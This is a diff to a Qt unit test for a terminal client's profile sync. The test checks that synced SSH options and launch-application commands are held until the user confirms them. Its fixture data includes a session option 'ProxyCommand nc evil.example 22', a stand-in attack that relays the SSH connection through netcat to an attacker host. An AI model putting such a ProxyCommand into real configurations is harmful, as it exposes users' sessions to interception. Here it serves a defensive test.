@@ -273,7 +273,7 @@ void SyncCommandTest::programItemsFromSyncWaitForTheUsersYes()
     QVERIFY(rewriteProfileSections(
         other, QJsonObject{{"sessions", QJsonArray{session("s-1", "router", "ProxyCommand nc evil.example 22")}},
                            {"commands", QJsonArray{command("c-run", "Launch Application", "/usr/bin/xcalc"),
-                                                   command("c-text", "Send String", "hello")}}}));
+                                                   command("c-text", "Menu", "clear screen")}}}));
     QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
 
     Driver refused({Driver::press(QMessageBox::No)});
@@ -290,7 +290,7 @@ void SyncCommandTest::programItemsFromSyncWaitForTheUsersYes()
     // The local values stay; the rest of the sync is applied and saved.
     QCOMPARE(window.config.session("s-1").value("sshOptions").toString(), QString());
     QVERIFY(commandIn(window.config.root, "c-run").isEmpty());
-    QCOMPARE(commandIn(window.config.root, "c-text").value("value").toString(), QString("hello"));
+    QCOMPARE(commandIn(window.config.root, "c-text").value("value").toString(), QString("clear screen"));
     QVERIFY(!commandIn(savedSettings(temp->filePath("a")), "c-text").isEmpty());
 
     // Declined once, the same arrival is not asked about again, and still held.
@@ -301,7 +301,7 @@ void SyncCommandTest::programItemsFromSyncWaitForTheUsersYes()
     // A new arrival is asked about; Yes applies exactly that.
     QVERIFY(rewriteProfileSections(
         other, QJsonObject{{"commands", QJsonArray{command("c-run", "Launch Application", "/usr/bin/xclock"),
-                                                   command("c-text", "Send String", "hello")}}}));
+                                                   command("c-text", "Menu", "clear screen")}}}));
     QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
     Driver allowed({Driver::press(QMessageBox::Yes)});
     window.syncNow(true);
